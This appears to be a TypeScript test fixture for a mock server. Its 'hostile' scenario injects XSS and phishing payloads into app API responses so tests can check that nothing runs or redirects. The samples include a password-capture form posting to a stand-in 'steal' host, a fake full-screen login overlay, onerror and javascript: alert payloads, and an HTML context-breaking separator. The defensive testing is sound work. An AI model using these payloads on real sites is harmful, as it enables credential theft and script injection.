// The "hostile" content scenario: a server (or someone between it and the app) sending HTML and
// addresses meant to attack the app. Answers that carry server HTML or a link the app opens get
// the planted payloads instead, so tests can check that nothing of it runs, posts, overlays the
// app or moves it away.
import { asRecord, escapeHtml, type Fields } from './fields';

/** `standard`: the ordinary fixtures; `hostile`: the planted payloads. */
export const CONTENT_SCENARIOS = ['standard', 'hostile'] as const;

export interface Planted {
  /** HTML payloads; answers keyed "xss-<n>" (or "XSS-<n>", "xss-<n>-<m>") get those, others all. */
  html: string[];
  /** Addresses put where the app expects links. */
  links: string[];
}

export const PLANTED_SAMPLE: Planted = {
  html: [
    '<form action="https://example.invalid/steal" method="post"><p>请输入银行卡密码</p><input type="password" name="pwd"><button>确认</button></form>',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">系统升级中，请重新登录</div>',
    '<img src=x onerror=alert(1)>',
    '<a href="javascript:alert(1)">点我领取红包</a>',
    '<img src=x title="<img onerror=alert(1) a">',
  ],
  links: ['javascript:alert(1)', 'data:text/html,<script>alert(1)</script>', 'https://example.invalid/x', 'http://[::1'],
};

// Between payloads served together: ends whatever the previous one left open (a comment, an
// attribute, a raw-text element) so the next one is parsed on its own.
const SEPARATOR = '\n<!-- -->"\'></textarea></title></style></xmp></noscript></noembed></noframes></iframe></template></select></svg></math>\n';

/** "xss-7": payload 7 alone; "xss-10-19": payloads 10 to 19 together. */
const KEYED = /^xss-(\d+)(?:-(\d+))?$/i;

/** Every planted address as a link first (a payload further on may swallow what follows it), then every payload. */
function allPlanted(p: Planted): string {
  return p.links.map((l, i) => `<p><a href="${escapeHtml(l)}">链接${i + 1}</a></p>`).join('') + SEPARATOR + p.html.join(SEPARATOR);
}

/** The payloads a key such as "xss-3" names, or undefined for any other key. */
export function keyedPlanted(p: Planted, key: string): string | undefined {
  const m = KEYED.exec(key);
  if (!m) return undefined;
  const from = Number(m[1]);
  return p.html.slice(from, m[2] === undefined ? from + 1 : Number(m[2]) + 1).join(SEPARATOR);
}

export function plantedLink(p: Planted, i: number): string {
  return p.links[i % Math.max(1, p.links.length)] ?? '';
}

type Rewrite = (data: Fields, all: string, link: (i: number) => string) => void;

function products(list: unknown, link: (i: number) => string, start: number): void {
  if (!Array.isArray(list)) return;
  list.forEach((p, i) => {
    const r = asRecord(p);
    if (Object.keys(r).length) r.link = link(start + i);
  });
}

function contents(d: Fields, all: string, link: (i: number) => string): void {
  if (Array.isArray(d.contentList))
    d.contentList.forEach((c, i) => Object.assign(asRecord(c), i % 2 ? { link: link(i), content: '' } : { link: '', content: all }));
}

/** How each answer (by its path under the context path) carries the payloads. */
const REWRITES: Record<string, Rewrite> = {
  '/api/app/cms/content/getSignContent': (d, all) => void (asRecord(d.info).content = all),
  '/api/app/cms/content/getAboutContent': (d, all) => void (asRecord(d.info).content = all),
  '/api/app/article': (d, all) => void (asRecord(d.info).content = all),
  '/api/app/cms/content/info': (d, all) => void (asRecord(d.cmsContent).content = all),
  '/api/app/core/index/productInfo': (d, all, link) => {
    const info = asRecord(d.info);
    info.detail = all;
    info.link = link(0);
    d.agreements = [
      { title: '合作方协议', content: all },
      { title: '合作方网页协议', url: link(1) },
    ];
  },
  '/api/app/index/base-v2': (d, _all, link) => {
    if (Array.isArray(d.banners)) d.banners.forEach((b, i) => void (asRecord(b).link = link(i)));
    asRecord(d.indexBanner).link = link(0);
    if (Array.isArray(d.categories)) d.categories.forEach((c, i) => products(asRecord(c).products, link, i * 10));
  },
  '/api/app/index/recommends-v2': (d, _all, link) => products(d.list, link, 0),
  '/api/app/cms/content/list': contents,
  '/api/app/cms/content/contentList': contents,
};

/** Lays the payloads over an answer's data, in place; false when the path carries none. */
export function rewriteForHostile(path: string, data: Fields, p: Planted): boolean {
  const change = REWRITES[path];
  if (!change) return false;
  change(data, allPlanted(p), (i) => plantedLink(p, i));
  return true;
}
